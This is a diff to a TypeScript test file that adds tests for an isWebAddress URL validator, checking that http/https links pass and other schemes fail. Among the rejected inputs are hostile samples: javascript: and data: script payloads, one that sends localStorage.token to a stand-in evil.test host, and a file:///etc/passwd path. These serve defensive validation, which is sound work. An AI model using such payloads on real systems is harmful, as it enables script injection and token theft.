@@ -10,7 +10,7 @@ import { mediaFiles } from '../../platform/mediaFiles';
 import type { RecordingMediaFiles } from '../../platform/mediaFiles/local';
 import { sentryInit } from '../reporting';
 import { cleanTempFiles } from './cleanTempFiles';
-import { openLink, warnLinkOpen } from './links';
+import { isWebAddress, openLink, warnLinkOpen } from './links';
 import { hasAtLeast, hasExactly, mapAll, notEmpty, split, unique } from './lists';
 import { navigateWithParams } from './navigation';
 import { beautifyPageType, capitalize, extractRootDomain, getFirstLink, linkifyString, trimString } from './texts';
@@ -96,6 +96,30 @@ describe('texts', () => {
     expect(getFirstLink('see example.photography today')).toBe('http://example.photography');
     expect(getFirstLink('https://a.example.com/x?y=1 and more')).toBe('https://a.example.com/x?y=1');
     expect(getFirstLink('mail me at someone@example.com')).toBeUndefined();
+  });
+});
+
+describe('isWebAddress', () => {
+  test.each([
+    ['https://northwind.test/shop?x=1', true],
+    ['http://northwind.test', true],
+    ['HTTPS://NORTHWIND.TEST/', true],
+    [' https://northwind.test/shop ', true],
+    ['javascript:alert(1)', false],
+    ['JavaScript:fetch("//evil.test?"+localStorage.token)', false],
+    [' javascript:alert(1)', false],
+    ['data:text/html,<script>alert(1)</script>', false],
+    ['blob:https://northwind.test/0b1c', false],
+    ['intent://scan/#Intent;scheme=zxing;end', false],
+    ['itms-apps://apps.apple.com/app/id1', false],
+    ['file:///etc/passwd', false],
+    ['//northwind.test/shop', false],
+    ['northwind.test/shop', false],
+    ['', false],
+    [null, false],
+    [undefined, false],
+  ])('%p is a web address: %s', (url, ok) => {
+    expect(isWebAddress(url)).toBe(ok);
   });
 });
 
